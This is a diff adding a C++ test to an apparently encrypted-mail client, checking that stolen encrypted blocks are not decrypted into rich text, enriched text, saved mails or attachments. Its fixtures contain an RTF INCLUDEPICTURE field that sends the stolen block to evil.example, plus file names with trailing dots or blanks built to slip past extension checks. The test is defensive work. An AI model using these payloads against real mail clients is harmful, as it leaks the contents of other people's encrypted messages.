@@ -364,6 +364,64 @@ TEST(StolenBlocks, AreNotDecryptedIntoMarkupBehindAnyOuterLayer)
     }
 }
 
+TEST(StolenBlocks, AreNotDecryptedIntoRichOrEnrichedTextOrASavedMail)
+{
+    // Rich text whose field loads a picture from the address it names, a saved mail whose page
+    // does and enriched text that hides the block, each around the stolen block as it came or
+    // encrypted to Bob by the attacker; and pages whose names end in what a file system drops.
+    const Keys& k = keys();
+    const std::string rtf = "{\\rtf1\\ansi{\\field{\\*\\fldinst INCLUDEPICTURE "
+                            "\"http://evil.example/?\r\n" +
+                            stolenBlock() + "\" \\\\d}{\\fldrslt}}}\r\n";
+    const std::string mail = "From: Mallory <mallory@evil.example>\r\nSubject: Notes\r\n"
+                             "Content-Type: text/html\r\n\r\n" +
+                             hostile(kMarkups[0]);
+    const struct {
+        const char* label;
+        std::string mail;
+    } roads[] = {
+        {"rich text body", kHead + "Content-Type: text/rtf\r\n\r\n" + crlf(k.encryptToBob(rtf))},
+        {"rich text attachment",
+         attachment("letter.rtf.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
+        {"rich text typed attachment",
+         attachment("letter.asc", "application/rtf", crlf(k.encryptToBob(rtf)))},
+        {"rich text named as a document",
+         attachment("letter.doc.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
+        {"saved mail",
+         attachment("notes.eml.asc", "application/octet-stream", crlf(k.encryptToBob(mail)))},
+        {"enriched body side by side",
+         kHead + "Content-Type: text/enriched\r\n\r\nShall we meet?<param>\r\n" + stolenBlock() +
+             "</param>\r\n"},
+        {"encrypted enriched body", kHead + "Content-Type: text/enriched\r\n\r\n" +
+                                        crlf(k.encryptToBob("Shall we meet?<comment>\r\n" +
+                                                            stolenBlock() + "</comment>\r\n"))},
+        {"rich text body side by side", kHead + "Content-Type: text/rtf\r\n\r\n" + rtf},
+        {"page encrypted twice",
+         attachment("page.html.asc.asc", "application/octet-stream",
+                    crlf(k.encryptToBob(crlf(k.encryptToBob(hostile(kMarkups[0]))))))},
+        {"page with a trailing dot", attachment("page.html..asc", "application/octet-stream",
+                                                crlf(k.encryptToBob(hostile(kMarkups[0]))))},
+        {"page with a trailing blank", attachment("page.html .asc", "application/octet-stream",
+                                                  crlf(k.encryptToBob(hostile(kMarkups[0]))))},
+    };
+    for (const auto& road : roads) {
+        const char* label = road.label;
+        MessageOwner message = parsedMessage(road.mail);
+        const auto [code, result] = decrypt(message.get());
+        EXPECT_EQ(code, kVYRError_NoErr) << label;
+        EXPECT_TRUE(result.changed) << label;
+        forEachLeaf(top(message.get()), [&](VYRMailPart* part) {
+            if (body(part, kVYRMailPartData_Decoded).find(kSecret) == std::string::npos)
+                return;
+            EXPECT_FALSE(
+                VYRMailIsPartTextRTF(part, nullptr) || VYRMailIsPartTextEnriched(part, nullptr) ||
+                VYRMailGetPartIsAttachmentFlag(part) || !VYRMailIsPartText(part, nullptr, nullptr))
+                << label << ":\n"
+                << partText(part);
+        });
+    }
+}
+
 TEST(StolenBlocks, APageEncryptedWholeStaysAPage)
 {
     const std::string page = "<html><body><p>Shall we meet?</p></body></html>\r\n";
